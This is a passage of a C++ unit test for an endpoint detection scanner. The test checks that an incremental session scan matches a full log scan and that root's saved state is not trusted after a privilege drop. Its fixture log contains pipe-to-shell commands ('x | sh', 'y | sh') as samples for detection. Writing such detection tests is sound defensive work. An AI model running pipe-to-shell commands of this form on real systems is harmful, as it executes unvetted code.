  auto line = [](int minute, const std::string& session, const std::string& command) {
    Event e = At(fmt::format("2026-01-02T03:{:02d}:00Z", minute), 0, "");
    e.session = morvellanobserve::SessionInfo{session, ""};
    e.event.action = "command.executed";
    e.command.emplace();
    e.command->command = command;
    return morvellanobserve::MarshalEvent(e) + "\n";
  };
  testutil::WriteFileOrDie(log, line(1, "a", "x | sh") + line(2, "b", "ls"));
  auto run = [&](bool& loaded) {
    SessionScan scan(true, rules.string(), log);
    scan.KeepStateBesideLog();
    auto got = scan.Read("rules");
    loaded = scan.LoadedState();
    std::string out;
    auto a = scan.Findings();
    if (!got || !a) return out;
    for (const auto& [severity, text] : a->findings) out += std::string(severity) + std::string(text) + "\n";
    return out;
  };
  auto whole = [&] {
    auto r = ScanLog(true, rules.string(), log, "", nullptr);
    std::string out;
    if (!r) return out;
    for (const auto& f : r->findings) {
      json::Writer w;
      tr::WriteFinding(w, f);
      out += f.severity + w.Take() + "\n";
    }
    return out;
  };
  bool loaded = false;
  ASSERT_EQ(run(loaded), whole());  // root's state
  fs::path root_state;
  for (const auto& e : fs::directory_iterator(dir))
    if (e.path().filename().string().starts_with("runtime.jsonl.findings-view-")) root_state = e.path();
  ASSERT_FALSE(root_state.empty());
  std::error_code ec;
  for (const auto& p : {dir, rules, log}) ASSERT_EQ(::chown(p.c_str(), kUser, kUser), 0);
  for (const auto& e : fs::directory_iterator(rules)) ASSERT_EQ(::chown(e.path().c_str(), kUser, kUser), 0);
  const std::string fresh = whole();
  ASSERT_FALSE(fresh.empty());

  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    if (::setgid(kUser) != 0 || ::setuid(kUser) != 0 || ::geteuid() != kUser) ::_exit(10);
    bool was = true;
    if (run(was) != fresh || was) ::_exit(11);  // root's state is not this user's
    struct stat st {};
    if (::stat(root_state.c_str(), &st) != 0 || st.st_uid != kUser || (st.st_mode & 0777) != 0600) ::_exit(12);
    std::ofstream(log, std::ios::app) << line(3, "b", "y | sh");
    const std::string more = run(was);
    if (!was) ::_exit(13);
    if (more != whole()) ::_exit(14);
    ::_exit(0);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  EXPECT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 0) << "10: no user; 11: root's state trusted; 12: not saved as the user's; "
                                        "13: not read on; 14: not a whole scan's answer";
  fs::remove_all(dir, ec);
}

}  // namespace
}  // namespace wispen::endpoint::detect
